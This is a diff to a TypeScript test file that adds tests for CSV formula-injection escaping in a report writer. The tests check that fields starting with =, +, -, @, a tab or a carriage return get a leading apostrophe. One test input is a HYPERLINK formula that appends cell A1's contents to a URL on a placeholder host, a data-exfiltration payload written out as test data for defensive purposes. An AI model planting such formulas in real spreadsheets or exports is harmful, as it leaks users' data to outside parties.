@@ -65,3 +65,62 @@ describe('reportCsvText', () => {
     expect(reportCsvText(type, payload as ReportPayload)).toBe(text);
   });
 });
+
+describe('reportCsvText in a spreadsheet', () => {
+  const visum = (code: string, name: string) => [
+    { sales: { code, name }, taskRo: 7, taskNonRo: 0, visitRo: 3, visitNonRo: 0, orderRo: 1, orderNonRo: 0 },
+  ];
+
+  it.each([
+    ['=', '=2+3', "'=2+3"],
+    ['+', '+62 812', "'+62 812"],
+    ['-', '-1+1', "'-1+1"],
+    ['@', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['a tab', '\t=1+1', "'\t=1+1"],
+    // The writer quotes a field holding a carriage return, as it does any line break.
+    ['a carriage return', '\r=1+1', `"'\r=1+1"`],
+  ])('a name that starts with %s gets a leading apostrophe', (_char, name, field) => {
+    expect(reportCsvText('visum', visum('M01111', name))).toBe(`M01111,${field},7,0,3,0,1,0`);
+  });
+
+  it.each([
+    ['a normal name', 'Asep Sunandar', 'Asep Sunandar'],
+    ['signs inside a name', 'Dewi = Sari + 2', 'Dewi = Sari + 2'],
+    ['a name with a leading space', ' =1', '" =1"'],
+  ])('%s is unchanged', (_case, name, field) => {
+    expect(reportCsvText('visum', visum('M01111', name))).toBe(`M01111,${field},7,0,3,0,1,0`);
+  });
+
+  it('a link formula stays one quoted text field, apostrophe first', () => {
+    const name = '=HYPERLINK("http://example.test/?"&A1,"Klik")';
+    expect(reportCsvText('visum', visum('M01111', name))).toBe(
+      `M01111,"'=HYPERLINK(""http://example.test/?""&A1,""Klik"")",7,0,3,0,1,0`,
+    );
+  });
+
+  it.each<[string, ReportType, unknown, string]>([
+    ['the code of a visum line', 'visum', visum('-M1', 'Asep'), "'-M1,Asep,7,0,3,0,1,0"],
+    [
+      'a text branch id and a branch name, counts as received',
+      'telesales',
+      [
+        {
+          branch: { id: '+B1', name: '@Bogor' },
+          teleAssignment: 0,
+          teleSuccess: 1000000,
+          teleNotActive: 2,
+          teleOrder: 3,
+        },
+      ],
+      "'+B1,'@Bogor,0,1000000,2,3",
+    ],
+    [
+      'a numeric branch id is a number, not text',
+      'bpkb',
+      [{ branch: { id: -4, name: '=1' }, rltTake: 5, rltPayment: 4, rltOrder: 3 }],
+      "-4,'=1,5,4,3",
+    ],
+  ])('%s', (_case, type, payload, text) => {
+    expect(reportCsvText(type, payload as ReportPayload)).toBe(text);
+  });
+});
